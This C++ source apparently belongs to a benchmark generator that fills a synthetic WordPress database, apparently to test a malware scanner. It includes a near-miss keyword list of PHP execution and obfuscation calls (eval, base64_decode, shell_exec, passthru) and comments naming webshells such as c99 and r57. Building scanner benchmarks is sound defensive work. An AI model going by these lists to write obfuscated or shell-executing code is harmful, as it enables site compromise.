void appendSerializedString(std::string_view s, std::string& out) {
  out += "s:";
  appendNumber(s.size(), out);
  out += ":\"";
  out += s;
  out += "\";";
}

// A PHP serialize() form of a random nested array, as options and meta values hold them.
void appendSerialized(Rng& rng, int depth, std::string& out) {
  // The outermost array gets 1 to 12 elements, an inner one 1 to 6. The count is written first, so
  // the loop must write exactly n pairs of key and value. A small result is
  // a:2:{s:5:"title";i:7;s:7:"count_1";N;}.
  int n = static_cast<int>(rng.range(1, depth == 0 ? 12 : 6));
  out += "a:";
  appendNumber(n, out);
  out += ":{";
  // One draw for the whole array: a quarter of them use the keys 0 to n - 1, like a PHP list, and
  // the rest use string keys.
  bool listKeys = rng.chance(250000);
  for (int i = 0; i < n; i++) {
    if (listKeys) {
      out += "i:";
      appendNumber(i, out);
      out += ';';
    } else {
      std::string key(rng.pick(all(kSerialKeys)));
      // The index keeps keys distinct when a word is picked twice: the first stays "title", a
      // later one becomes "title_2".
      if (i > 0) key += "_" + std::to_string(i);
      appendSerializedString(key, out);
    }
    uint64_t t = rng.below(100);
    // Nesting ends at depth 3. There the values 0 to 14 fall through to the next test, so integers
    // get 35% instead of 20%. genUsermeta starts at depth 1 and so gets one level less.
    if (t < 15 && depth < 3) {
      appendSerialized(rng, depth + 1, out);
    } else if (t < 35) {
      out += "i:";
      appendNumber(rng.below(2000000), out);
      out += ';';
    } else if (t < 45) {
      out += rng.chance(500000) ? "b:1;" : "b:0;";
    } else if (t < 55) {
      std::string url;
      appendImageUrl(rng, url);
      appendSerializedString(url, out);
    } else if (t < 62) {
      // Built in full before it is appended, because its byte length is written in front of it.
      std::string html = "<p>";
      appendSentence(rng, pickLang(rng), html);
      html += "</p>";
      appendSerializedString(html, out);
    } else if (t < 70) {
      out += "N;";
    } else {
      std::string s;
      int words = static_cast<int>(rng.range(1, 4));
      Lang lang = pickLang(rng);
      for (int w = 0; w < words; w++) {
        if (w) s += ' ';
        appendWord(rng, lang, s);
      }
      appendSerializedString(s, out);
    }
  }
  out += '}';
}

// A page builder's JSON, escaped the way WordPress stores it.
void appendBuilderJson(Rng& rng, size_t targetLen, std::string& out) {
  // targetLen is compared with the size of the whole string and not with what this call adds, so
  // callers pass an empty out.
  out += '[';
  bool first = true;
  while (out.size() < targetLen) {
    if (!first) out += ',';
    first = false;
    out += "{\"id\":\"";
    appendHex(rng, 7, out);
    out += "\",\"elType\":\"section\",\"settings\":{\"layout\":\"boxed\",\"gap\":\"default\"},"
           "\"elements\":[{\"id\":\"";
    appendHex(rng, 7, out);
    out += "\",\"elType\":\"widget\",\"widgetType\":\"text-editor\",\"settings\":{\"editor\":\"<p>";
    // The sentences go in unescaped. The word lists hold no straight quote, backslash or control
    // character, so the JSON stays well formed; a word that has one would need escaping here. The
    // slash of the closing tag is written as \/, as PHP's json_encode does by default.
    appendSentence(rng, pickLang(rng), out);
    appendSentence(rng, pickLang(rng), out);
    out += "<\\/p>\",\"typography_font_size\":{\"unit\":\"px\",\"size\":";
    appendNumber(rng.range(10, 40), out);
    out += "}},\"elements\":[]}],\"isInner\":false}";
  }
  out += ']';
}

// The name goes in without quotes, which is why main accepts lower-case letters, digits and
// underscores only. Running schema.sql drops an existing database of that name with all it holds.
std::string schemaHead(std::string_view db) {
  std::string d(db);
  return "DROP DATABASE IF EXISTS " + d + ";\nCREATE DATABASE " + d +
         " DEFAULT CHARACTER SET utf8mb4 COLLATE utf8mb4_unicode_520_ci;\nUSE " + d + ";\n";
}

// genPosts, genBigValues and postRow fill these 23 columns by position, so a column added or moved
// here has to change in all three. withPrefix finds the table by the exact words "CREATE TABLE
// wp_".
constexpr std::string_view kPostsTable = R"(CREATE TABLE wp_posts (
  ID bigint unsigned NOT NULL AUTO_INCREMENT,
  post_author bigint unsigned NOT NULL DEFAULT 0,
  post_date datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  post_date_gmt datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  post_content longtext NOT NULL,
  post_title text NOT NULL,
  post_excerpt text NOT NULL,
  post_status varchar(20) NOT NULL DEFAULT 'publish',
  comment_status varchar(20) NOT NULL DEFAULT 'open',
  ping_status varchar(20) NOT NULL DEFAULT 'open',
  post_password varchar(255) NOT NULL DEFAULT '',
  post_name varchar(200) NOT NULL DEFAULT '',
  to_ping text NOT NULL,
  pinged text NOT NULL,
  post_modified datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  post_modified_gmt datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  post_content_filtered longtext NOT NULL,
  post_parent bigint unsigned NOT NULL DEFAULT 0,
  guid varchar(255) NOT NULL DEFAULT '',
  menu_order int NOT NULL DEFAULT 0,
  post_type varchar(20) NOT NULL DEFAULT 'post',
  post_mime_type varchar(100) NOT NULL DEFAULT '',
  comment_count bigint NOT NULL DEFAULT 0,
  PRIMARY KEY (ID)
) ENGINE=InnoDB;
)";

// The network's users, shared by every site of a multisite.
constexpr std::string_view kUsersTables = R"(CREATE TABLE wp_users (
  ID bigint unsigned NOT NULL AUTO_INCREMENT,
  user_login varchar(60) NOT NULL DEFAULT '',
  user_pass varchar(255) NOT NULL DEFAULT '',
  user_nicename varchar(50) NOT NULL DEFAULT '',
  user_email varchar(100) NOT NULL DEFAULT '',
  user_url varchar(100) NOT NULL DEFAULT '',
  user_registered datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  user_activation_key varchar(255) NOT NULL DEFAULT '',
  user_status int NOT NULL DEFAULT 0,
  display_name varchar(250) NOT NULL DEFAULT '',
  PRIMARY KEY (ID)
) ENGINE=InnoDB;
CREATE TABLE wp_usermeta (
  umeta_id bigint unsigned NOT NULL AUTO_INCREMENT,
  user_id bigint unsigned NOT NULL DEFAULT 0,
  meta_key varchar(255) DEFAULT NULL,
  meta_value longtext,
  PRIMARY KEY (umeta_id)
) ENGINE=InnoDB;
)";

// A site's tables beside wp_posts.
constexpr std::string_view kSiteTables = R"(CREATE TABLE wp_postmeta (
  meta_id bigint unsigned NOT NULL AUTO_INCREMENT,
  post_id bigint unsigned NOT NULL DEFAULT 0,
  meta_key varchar(255) DEFAULT NULL,
  meta_value longtext,
  PRIMARY KEY (meta_id)
) ENGINE=InnoDB;
CREATE TABLE wp_comments (
  comment_ID bigint unsigned NOT NULL AUTO_INCREMENT,
  comment_post_ID bigint unsigned NOT NULL DEFAULT 0,
  comment_author tinytext NOT NULL,
  comment_author_email varchar(100) NOT NULL DEFAULT '',
  comment_author_url varchar(200) NOT NULL DEFAULT '',
  comment_author_IP varchar(100) NOT NULL DEFAULT '',
  comment_date datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  comment_date_gmt datetime NOT NULL DEFAULT '0000-00-00 00:00:00',
  comment_content text NOT NULL,
  comment_karma int NOT NULL DEFAULT 0,
  comment_approved varchar(20) NOT NULL DEFAULT '1',
  comment_agent varchar(255) NOT NULL DEFAULT '',
  comment_type varchar(20) NOT NULL DEFAULT 'comment',
  comment_parent bigint unsigned NOT NULL DEFAULT 0,
  user_id bigint unsigned NOT NULL DEFAULT 0,
  PRIMARY KEY (comment_ID)
) ENGINE=InnoDB;
CREATE TABLE wp_options (
  option_id bigint unsigned NOT NULL AUTO_INCREMENT,
  option_name varchar(191) NOT NULL DEFAULT '',
  option_value longtext NOT NULL,
  autoload varchar(20) NOT NULL DEFAULT 'yes',
  PRIMARY KEY (option_id),
  UNIQUE KEY option_name (option_name)
) ENGINE=InnoDB;
CREATE TABLE wp_terms (
  term_id bigint unsigned NOT NULL AUTO_INCREMENT,
  name varchar(200) NOT NULL DEFAULT '',
  slug varchar(200) NOT NULL DEFAULT '',
  term_group bigint NOT NULL DEFAULT 0,
  PRIMARY KEY (term_id)
) ENGINE=InnoDB;
CREATE TABLE wp_term_taxonomy (
  term_taxonomy_id bigint unsigned NOT NULL AUTO_INCREMENT,
  term_id bigint unsigned NOT NULL DEFAULT 0,
  taxonomy varchar(32) NOT NULL DEFAULT '',
  description longtext NOT NULL,
  parent bigint unsigned NOT NULL DEFAULT 0,
  count bigint NOT NULL DEFAULT 0,
  PRIMARY KEY (term_taxonomy_id)
) ENGINE=InnoDB;
CREATE TABLE wp_term_relationships (
  object_id bigint unsigned NOT NULL DEFAULT 0,
  term_taxonomy_id bigint unsigned NOT NULL DEFAULT 0,
  term_order int NOT NULL DEFAULT 0,
  PRIMARY KEY (object_id, term_taxonomy_id)
) ENGINE=InnoDB;
)";

// The view comes last because it selects from wp_posts. ip and raw are binary columns, as they
// receive bytes that are not valid text; item and referer allow NULL for the rows in which
// genCache and genSecurityLog write one.
std::string wordpressSchemaSql(std::string_view db) {
  return schemaHead(db) + std::string(kUsersTables) + std::string(kPostsTable) +
         std::string(kSiteTables) + R"(CREATE TABLE wp_cache_items (
  id varchar(64) NOT NULL,
  item longtext,
  expires int unsigned NOT NULL DEFAULT 0,
  PRIMARY KEY (id)
) ENGINE=InnoDB;
CREATE TABLE wp_security_log (
  log_id bigint unsigned NOT NULL AUTO_INCREMENT,
  created datetime NOT NULL,
  ip varbinary(16) NOT NULL,
  method varchar(8) NOT NULL DEFAULT 'GET',
  url text NOT NULL,
  referer text,
  user_agent varchar(255) NOT NULL DEFAULT '',
  status smallint NOT NULL DEFAULT 200,
  PRIMARY KEY (log_id)
) ENGINE=InnoDB;
CREATE TABLE bench_adversarial (
  id bigint unsigned NOT NULL AUTO_INCREMENT,
  kind varchar(32) NOT NULL,
  body longtext NOT NULL,
  raw longblob,
  PRIMARY KEY (id)
) ENGINE=InnoDB;
CREATE VIEW wp_published_posts AS
  SELECT ID, post_title, post_date FROM wp_posts
  WHERE post_status = 'publish' AND post_type = 'post';
)";
}

struct Budget {
  uint64_t total;
  // Cut to whole bytes. With the default of 1000 MB main sets total to 958000000, so the posts'
  // share of 0.46 is about 440.7 million bytes of value text.
  uint64_t part(double share) const { return static_cast<uint64_t>(total * share); }
};

// The first entry also goes into genUsermeta's session tokens, where the length in front of it is
// taken from size(), so it can be edited freely.
constexpr std::array<std::string_view, 8> kAgents = {
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
    "Chrome/120.0.0.0 Safari/537.36",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) "
    "Version/17.1 Safari/605.1.15",
    "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 17_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like "
    "Gecko) Version/17.1 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
    "WordPress/6.4.2; https://example.org",
    "python-requests/2.31.0",
    "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) "
    "Chrome/120.0.6099.43 Mobile Safari/537.36"};

// Octets stay within 1 to 254, so the text has 7 to 15 characters and fits the IP columns.
void appendIp(Rng& rng, std::string& out) {
  for (int i = 0; i < 4; i++) {
    if (i) out += '.';
    appendNumber(rng.range(1, 254), out);
  }
}

// Writes users 1 to n and returns n. genUsermeta and genPosts refer to users by ids from this
// range, so they must be given the same count.
uint64_t genUsers(const std::string& dir, uint64_t seed, uint64_t n) {
  Rng rng(seed, 1);
  TsvFile f(dir + "/wp_users.tsv");
  for (uint64_t id = 1; id <= n; id++) {
    std::string login;
    appendWord(rng, Lang::kEnglish, login);
    // The id makes the login unique, since the words hold no digits. The nice name and the mail
    // address are built from it and so are unique as well.
    login += std::to_string(id);
    f.field(id);
    f.field(login);
    std::string pass = rng.chance(700000) ? "$P$B" : "$wp$2y$10$";
    static constexpr char kHashChars[] =
        "./0123456789ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz";
    for (int i = 0; i < (pass.size() == 4 ? 30 : 53); i++) pass += kHashChars[rng.below(64)];
    f.field(pass);
    f.field(login);
    f.field(login + "@" + std::string(rng.pick(all(kDomains))));
    std::string url;
    if (rng.chance(300000)) url = "https://" + std::string(rng.pick(all(kDomains))) + "/";
    f.field(url);
    f.field(dateTime(randomEpoch(rng)));
    f.field("");
    f.field(0);
    std::string display;
    Lang lang = pickLang(rng);
    appendWord(rng, lang, display);
    display += ' ';
    appendWord(rng, lang, display);
    f.field(display);
    f.endRow();
  }
  record("wp_users", f);
  return n;
}

void genUsermeta(const std::string& dir, uint64_t seed, uint64_t users) {
  Rng rng(seed, 2);
  TsvFile f(dir + "/wp_usermeta.tsv");
  uint64_t id = 1;
  for (uint64_t u = 1; u <= users; u++) {
    // Takes the value by copy, as maybeInfect may rewrite it; even a fixed one such as "true" can
    // be replaced. id is shared by reference and runs on across users, while u follows the outer
    // loop.
    auto row = [&](std::string_view key, std::string value) {
      maybeInfect(rng, value);
      f.field(id++);
      f.field(u);
      f.field(key);
      f.field(value);
      f.endRow();
    };
    Lang lang = pickLang(rng);
    std::string w;
    appendWord(rng, lang, w);
    row("nickname", w);
    row("first_name", w);
    std::string last;
    appendWord(rng, lang, last);
    row("last_name", last);
    std::string bio;
    if (rng.chance(300000)) appendSentence(rng, lang, bio);
    row("description", bio);
    row("rich_editing", "true");
    row("syntax_highlighting", "true");
    row("comment_shortcuts", "false");
    row("admin_color", "fresh");
    row("use_ssl", "0");
    row("show_admin_bar_front", "true");
    row("locale", "");
    row("wp_capabilities", u == 1 ? "a:1:{s:13:\"administrator\";b:1;}"
                                  : "a:1:{s:10:\"subscriber\";b:1;}");
    row("wp_user_level", u == 1 ? "10" : "0");
    row("dismissed_wp_pointers", "");
    if (rng.chance(400000)) {
      std::string tokens = "a:1:{s:64:\"";
      appendHex(rng, 64, tokens);
      tokens += "\";a:4:{s:10:\"expiration\";i:" + std::to_string(randomEpoch(rng)) +
                ";s:2:\"ip\";s:11:\"203.0.113.7\";s:2:\"ua\";s:" +
                std::to_string(kAgents[0].size()) + ":\"" + std::string(kAgents[0]) +
                "\";s:5:\"login\";i:" + std::to_string(randomEpoch(rng)) + ";}}";
      row("session_tokens", tokens);
    }
    if (rng.chance(300000)) {
      std::string s;
      appendSerialized(rng, 1, s);
      row("wp_dashboard_quick_press_last_post_id", std::to_string(rng.range(1, 90000)));
      row("meta-box-order_dashboard", s);
    }
  }
  record("wp_usermeta", f);
}

uint64_t genPosts(const std::string& dir, uint64_t seed, uint64_t budget, uint64_t users) {
  static constexpr std::array<std::string_view, 4> kStatus = {"publish", "publish", "draft",
                                                              "inherit"};
  Rng rng(seed, 3);
  TsvFile f(dir + "/wp_posts.tsv");
  uint64_t id = 0;
  // Tested before a row is made, so the table passes its budget by at most one row. The number of
  // posts is thus a result of the budget, not an input.
  while (f.bytes() < budget) {
    id++;
    uint64_t t = rng.below(100);
    // Out of 100: 38 posts, 30 revisions, 20 attachments, 6 pages, 4 menu items and 2 blocks.
    std::string_view type = t < 38   ? "post"
                            : t < 68 ? "revision"
                            : t < 88 ? "attachment"
                            : t < 94 ? "page"
                            : t < 98 ? "nav_menu_item"
                                     : "wp_block";
    std::string content;
    // Attachments and menu items have no body. Their empty string still goes through maybeInfect
    // below, where it can be replaced by a snippet.
    if (type == "post" || type == "revision" || type == "page" || type == "wp_block") {
      content = postContent(rng, postLength(rng));
    }
    maybeInfect(rng, content);
    std::string title;
    Lang lang = pickLang(rng);
    int words = static_cast<int>(rng.range(2, 9));
    for (int i = 0; i < words; i++) {
      if (i) title += ' ';
      appendWord(rng, lang, title);
    }
    std::string excerpt;
    if (rng.chance(150000)) appendSentence(rng, lang, excerpt);
    maybeInfect(rng, excerpt);
    int64_t date = randomEpoch(rng);
    std::string slug;
    appendSlug(rng, slug, 2, 6);
    f.field(id);
    f.field(rng.range(1, users));
    f.field(dateTime(date));
    // The GMT column is an hour behind the local one, as on a site at a fixed UTC+1.
    f.field(dateTime(date - 3600));
    f.field(content);
    f.field(title);
    f.field(excerpt);
    // Index 3 is "inherit", kept for revisions and attachments. The other types draw from the
    // first three entries, where "publish" stands twice, so one in three is a draft.
    f.field(type == "revision" || type == "attachment" ? kStatus[3] : kStatus[rng.below(3)]);
    f.field(type == "post" ? "open" : "closed");
    f.field(type == "post" ? "open" : "closed");
    f.field("");
    f.field(type == "revision" ? std::to_string(id - 1) + "-revision-v1" : slug);
    f.field("");
    f.field("");
    f.field(dateTime(date + rng.range(0, 86400 * 30)));
    f.field(dateTime(date + rng.range(0, 86400 * 30) - 3600));
    f.field("");
    f.field(type == "revision" || type == "attachment" ? rng.range(1, id) : 0);
    std::string guid;
    if (type == "attachment") {
      appendImageUrl(rng, guid);
    } else {
      guid = "https://example.org/?p=" + std::to_string(id);
    }
    f.field(guid);
    f.field(type == "nav_menu_item" ? rng.range(1, 12) : 0);
    f.field(type);
    f.field(type == "attachment" ? "image/jpeg" : "");
    f.field(type == "post" ? rng.range(0, 40) : 0);
    f.endRow();
  }
  record("wp_posts", f);
  // Ids run from 1 without gaps, so the count is also the highest id. genPostmeta, genComments and
  // genTerms choose post ids up to it, and main starts the large post right after it.
  return id;
}

void genPostmeta(const std::string& dir, uint64_t seed, uint64_t budget, uint64_t posts) {
  Rng rng(seed, 4);
  TsvFile f(dir + "/wp_postmeta.tsv");
  uint64_t id = 0;
  while (f.bytes() < budget) {
    uint64_t post = rng.range(1, posts);
    std::string key, value;
    // These are shares of rows, not of bytes: builder data makes up 2% of the rows but has 500
    // bytes or more each, while the 22% that are edit locks have 12 bytes each.
    uint64_t k = rng.below(100);
    if (k < 22) {
      key = "_edit_lock";
      value = std::to_string(randomEpoch(rng)) + ":" + std::to_string(rng.range(1, 5));
    } else if (k < 34) {
      key = "_edit_last";
      value = std::to_string(rng.range(1, 5));
    } else if (k < 44) {
      key = "_thumbnail_id";
      value = std::to_string(rng.range(1, posts));
    } else if (k < 52) {
      key = "_wp_attached_file";
      appendImageUrl(rng, value);
      // Removes everything up to and including "/uploads/", 9 characters long, so a URL ending in
      // /uploads/2019/05/IMG_1234-scaled.jpeg leaves 2019/05/IMG_1234-scaled.jpeg. find succeeds
      // because appendImageUrl puts that part into each URL.
      value.erase(0, value.find("/uploads/") + 9);
    } else if (k < 60) {
      key = "_wp_attachment_metadata";
      appendSerialized(rng, 0, value);
    } else if (k < 66) {
      key = "_wp_page_template";
      value = "default";
    } else if (k < 74) {
      key = "_yoast_wpseo_metadesc";
      appendSentence(rng, pickLang(rng), value);
      appendSentence(rng, pickLang(rng), value);
    } else if (k < 80) {
      key = "_yoast_wpseo_title";
      appendSentence(rng, pickLang(rng), value);
    } else if (k < 82) {
      key = "_elementor_data";
      appendBuilderJson(rng, rng.range(500, 12000), value);
    } else if (k < 90) {
      key = "_menu_item_url";
      appendUrl(rng, value);
    } else if (k < 95) {
      key = "_menu_item_classes";
      value = "a:1:{i:0;s:0:\"\";}";
    } else {
      key = "_encloseme";
      value = "1";
    }
    maybeInfect(rng, value);
    f.field(++id);
    f.field(post);
    f.field(key);
    f.field(value);
    f.endRow();
  }
  record("wp_postmeta", f);
}

void genComments(const std::string& dir, uint64_t seed, uint64_t budget, uint64_t posts) {
  Rng rng(seed, 5);
  TsvFile f(dir + "/wp_comments.tsv");
  uint64_t id = 0;
  while (f.bytes() < budget) {
    id++;
    Lang lang = pickLang(rng);
    // True for about a quarter. The flag holds the row together: spam gets an author URL, a link
    // at the end of its text and "spam" in comment_approved.
    bool spam = rng.chance(250000);
    std::string author;
    appendWord(rng, lang, author);
    author += ' ';
    appendWord(rng, lang, author);
    std::string url;
    if (spam || rng.chance(200000)) url = "https://" + std::string(rng.pick(all(kDomains))) + "/";
    std::string content;
    int n = static_cast<int>(rng.range(1, 8));
    for (int i = 0; i < n; i++) {
      appendSentence(rng, lang, content);
      if (rng.chance(200000)) content += "\n\n";
    }
    if (spam) {
      content += " <a href=\"";
      appendUrl(rng, content);
      content += "\">";
      appendWord(rng, Lang::kEnglish, content);
      content += "</a>";
    }
    maybeInfect(rng, content);
    int64_t date = randomEpoch(rng);
    std::string ip;
    appendIp(rng, ip);
    f.field(id);
    f.field(rng.range(1, posts));
    f.field(author);
    f.field(std::string(rng.pick(all(kEnglish))) + std::to_string(id) + "@mail.example");
    f.field(url);
    f.field(ip);
    f.field(dateTime(date));
    f.field(dateTime(date - 3600));
    f.field(content);
    f.field(0);
    f.field(spam ? "spam" : "1");
    f.field(rng.pick(all(kAgents)));
    f.field("comment");
    f.field(rng.chance(200000) ? rng.range(1, id) : 0);
    f.field(0);
    f.endRow();
  }
  record("wp_comments", f);
}

void genOptions(const std::string& dir, uint64_t seed, uint64_t budget) {
  static constexpr std::array<std::string_view, 14> kCore = {
      "siteurl",        "home",          "blogname",         "blogdescription",
      "users_can_register", "admin_email", "start_of_week",  "use_balanceTags",
      "default_category", "posts_per_page", "date_format",  "time_format",
      "permalink_structure", "template"};
  Rng rng(seed, 6);
  TsvFile f(dir + "/wp_options.tsv");
  uint64_t id = 0;
  // option_name is a unique key and loadSql switches unique_checks off, so no name may be passed
  // twice. The fixed names differ from one another, and the generated ones end in 32 random hex
  // digits.
  auto row = [&](std::string_view name, std::string value, std::string_view autoload) {
    maybeInfect(rng, value);
    f.field(++id);
    f.field(name);
    f.field(value);
    f.field(autoload);
    f.endRow();
  };
  for (std::string_view name : kCore) row(name, "https://example.org", "yes");
  {
    std::string plugins = "a:6:{i:0;s:19:\"akismet/akismet.php\";i:1;s:36:\"contact-form-7/"
                          "wp-contact-form-7.php\";i:2;s:24:\"wordpress-seo/wp-seo.php\";i:3;s:"
                          "23:\"elementor/elementor.php\";i:4;s:27:\"woocommerce/woocommerce.php\";"
                          "i:5;s:33:\"wp-super-cache/wp-cache.php\";}";
    row("active_plugins", plugins, "yes");
  }
  {
    // Forty elements: the 39 events of the loop and the closing "version" entry. A change to the
    // loop's bound has to change this number too.
    std::string cron = "a:40:{";
    for (int i = 0; i < 39; i++) {
      cron += "i:" + std::to_string(randomEpoch(rng)) + ";a:1:{s:16:\"wp_version_check\";a:1:{s:32:\"";
      appendHex(rng, 32, cron);
      cron += "\";a:3:{s:8:\"schedule\";s:10:\"twicedaily\";s:4:\"args\";a:0:{}s:8:\"interval\";i:"
              "43200;}}}";
    }
    cron += "s:7:\"version\";i:2;}";
    row("cron", cron, "yes");
  }
  {
    // The count is in pairs: each turn writes one pattern as key and one query string as value.
    std::string rules = "a:400:{";
    for (int i = 0; i < 400; i++) {
      std::string k = "(";
      appendSlug(rng, k, 1, 2);
      k += ")/([^/]+)/?$";
      appendSerializedString(k, rules);
      std::string v = "index.php?" + std::string(rng.pick(all(kEnglish))) + "=$matches[1]";
      appendSerializedString(v, rules);
    }
    rules += '}';
    row("rewrite_rules", rules, "yes");
  }
  // The fixed options above already count toward the budget, so this loop fills only what they
  // left.
  while (f.bytes() < budget) {
    std::string hash;
    appendHex(rng, 32, hash);
    uint64_t k = rng.below(100);
    if (k < 30) {
      row("_transient_timeout_feed_" + hash, std::to_string(randomEpoch(rng)), "no");
    } else if (k < 55) {
      std::string v;
      appendSerialized(rng, 0, v);
      row("_transient_feed_" + hash, v, "no");
    } else if (k < 70) {
      // Cached feed items: serialized arrays holding HTML.
      std::string v = "a:10:{";
      for (int i = 0; i < 10; i++) {
        v += "i:" + std::to_string(i) + ";";
        appendSerializedString(postContent(rng, rng.range(300, 3000)), v);
      }
      v += '}';
      row("_site_transient_feed_" + hash, v, "no");
    } else if (k < 85) {
      std::string v;
      appendSerialized(rng, 0, v);
      row("widget_text_" + hash, v, "yes");
    } else {
      std::string v;
      appendSerialized(rng, 0, v);
      row("theme_mods_" + hash, v, "yes");
    }
  }
  record("wp_options", f);
}

void genTerms(const std::string& dir, uint64_t seed, uint64_t budget, uint64_t posts) {
  static constexpr std::array<std::string_view, 4> kTax = {"category", "post_tag", "nav_menu",
                                                           "product_cat"};
  Rng rng(seed, 7);
  // Declared outside the block because the relationships below need the highest term id after both
  // files are closed.
  uint64_t terms = 0;
  {
    TsvFile t(dir + "/wp_terms.tsv");
    TsvFile tt(dir + "/wp_term_taxonomy.tsv");
    // Both files share one budget and grow by a row each per turn, with the same number as term_id
    // and term_taxonomy_id. The budget must allow at least one turn, since terms is a divisor
    // further down.
    while (t.bytes() + tt.bytes() < budget) {
      terms++;
      Lang lang = pickLang(rng);
      std::string name;
      appendWord(rng, lang, name);
      name += ' ';
      appendWord(rng, lang, name);
      std::string slug;
      appendSlug(rng, slug, 1, 3);
      slug += "-" + std::to_string(terms);
      t.field(terms);
      t.field(name);
      t.field(slug);
      t.field(0);
      t.endRow();
      std::string desc;
      if (rng.chance(300000)) appendSentence(rng, lang, desc);
      maybeInfect(rng, desc);
      tt.field(terms);
      tt.field(terms);
      tt.field(rng.pick(all(kTax)));
      tt.field(desc);
      tt.field(0);
      tt.field(rng.range(0, 500));
      tt.endRow();
    }
    record("wp_terms", t);
    record("wp_term_taxonomy", tt);
  }
  // Integers only: the table the scan passes over.
  TsvFile r(dir + "/wp_term_relationships.tsv");
  // Each post gets 0 to 3 rows with no budget, so the table grows with the number of posts. All
  // its fields are integers, which do not trigger a flush, so the file is written in one piece
  // when r is destroyed.
  for (uint64_t p = 1; p <= posts; p++) {
    uint64_t n = rng.below(4);
    uint64_t first = rng.range(1, terms);
    for (uint64_t i = 0; i < n; i++) {
      r.field(p);
      // Takes consecutive ids from first and wraps after the last: with 10 terms and first = 9,
      // three rows get 9, 10 and 1. Independent draws could repeat a term within one post and
      // violate the primary key on post and term.
      r.field((first + i - 1) % terms + 1);
      r.field(0);
      r.endRow();
    }
  }
  record("wp_term_relationships", r);
}

void genCache(const std::string& dir, uint64_t seed, uint64_t budget) {
  Rng rng(seed, 8);
  TsvFile f(dir + "/wp_cache_items.tsv");
  uint64_t n = 0;
  while (f.bytes() < budget) {
    n++;
    std::string id;
    appendHex(rng, 40, id);
    std::string item;
    uint64_t k = rng.below(100);
    if (k < 50) {
      appendSerialized(rng, 0, item);
    } else if (k < 80) {
      appendBuilderJson(rng, rng.range(200, 4000), item);
    } else if (k < 95) {
      item = postContent(rng, rng.range(500, 6000));
    } else {
      item.clear();  // NULL below
    }
    // Comes before the test for NULL, so an empty item that receives a snippet is stored as text.
    // The remaining empty ones, about 5% of the rows, become NULL.
    maybeInfect(rng, item);
    f.field(id);
    if (item.empty()) {
      f.null();
    } else {
      f.field(item);
    }
    f.field(randomEpoch(rng));
    f.endRow();
  }
  record("wp_cache_items", f);
}

void genSecurityLog(const std::string& dir, uint64_t seed, uint64_t budget) {
  static constexpr std::array<std::string_view, 10> kPaths = {
      "/",          "/wp-login.php", "/xmlrpc.php", "/wp-admin/admin-ajax.php", "/feed/",
      "/wp-json/wp/v2/posts", "/?s=", "/wp-content/plugins/", "/.env", "/wp-cron.php"};
  Rng rng(seed, 9);
  TsvFile f(dir + "/wp_security_log.tsv");
  uint64_t id = 0;
  while (f.bytes() < budget) {
    id++;
    std::string ip;
    // Packed IPv4 or IPv6 address: raw bytes, often not valid UTF-8.
    appendRandomBytes(rng, rng.chance(800000) ? 4 : 16, ip);
    std::string url(rng.pick(all(kPaths)));
    // These two paths are open-ended and get one to three words, as a search term or a plugin's
    // name.
    if (url == "/?s=" || url == "/wp-content/plugins/") appendSlug(rng, url, 1, 3);
    if (rng.chance(100000)) url += "?ver=" + std::to_string(rng.range(1, 9)) + ".2";
    maybeInfect(rng, url);
    std::string ref;
    // Kept in a variable because the referer is drawn here and written further down, as text or as
    // NULL. An empty string would not tell the two apart in the table.
    bool hasRef = rng.chance(400000);
    if (hasRef) appendUrl(rng, ref);
    f.field(id);
    f.field(dateTime(randomEpoch(rng)));
    f.field(ip);
    f.field(rng.chance(800000) ? "GET" : "POST");
    f.field(url);
    if (hasRef) {
      f.field(ref);
    } else {
      f.null();
    }
    f.field(rng.pick(all(kAgents)));
    f.field(rng.chance(900000) ? 200 : 404);
    f.endRow();
  }
  record("wp_security_log", f);
}

// Text dense with near-misses of the catalogue: words that stop short of a call, tags that
// never close, comments that never end, base64 runs just under the threshold and far over it.
std::string adversarialBody(Rng& rng, uint64_t kind, size_t targetLen) {
  // The escape in "eval\v(" is a real vertical tab, while the entries with a double backslash hold
  // a backslash as text.
  static constexpr std::array<std::string_view, 28> kNearWords = {
      "eval ",        "evaluate(",      "medieval(",    "doubleval ( 1 )", "_eval(",
      "eval\v(",      "assert ",        "assertion(",   "filesystem(",     "ecosystem (",
      "execute(",     "base64_decode ", "base64_decoder(", "gzinflate",     "str_rot13 ",
      "create_functions(", "shell_exec", "passthru ",  "error_reporting(E_ALL)",
      "error_reporting( 1 )", "$ (",     "$1(",          "javascript",      "javascript: ",
      "onerror ",     "onload-",        "\\x4g",        "\\X41"};
  std::string out;
  out.reserve(targetLen + 4096);
  // kind stays the same for the whole text. It is an index into genAdversarial's kKinds, whose
  // names follow the order of these cases, with 7 as the default; the two lists have to be changed
  // together.
  while (out.size() < targetLen) {
    switch (kind) {
      case 0:  // near-miss calls
        out += rng.pick(all(kNearWords));
        out += ' ';
        break;
      case 1:  // "<script" that never reaches ">", and "<script>" never closed on its line
        // Half of the pieces open a tag and add attributes without closing it. The others open a
        // script and go on in the same line, with a line break after about one in ten.
        if (rng.chance(500000)) {
          out += "<script type=text/javascript data-x=";
          appendHex(rng, rng.range(8, 64), out);
          out += ' ';
        } else {
          out += "<SCRIPT>var a=";
          appendNumber(rng.below(1000), out);
          out += "; ";
          if (rng.chance(100000)) out += '\n';
        }
        break;
      case 2:  // "/*" never closed, with the words the comment pattern looks for
        out += "/* shell backdoor webshell hack c99 r57 ";
        appendSentence(rng, Lang::kEnglish, out);
        // About one piece in twenty does close the comment, so long open stretches alternate with
        // closed ones.
        if (rng.chance(50000)) out += "\n*/ ";
        break;
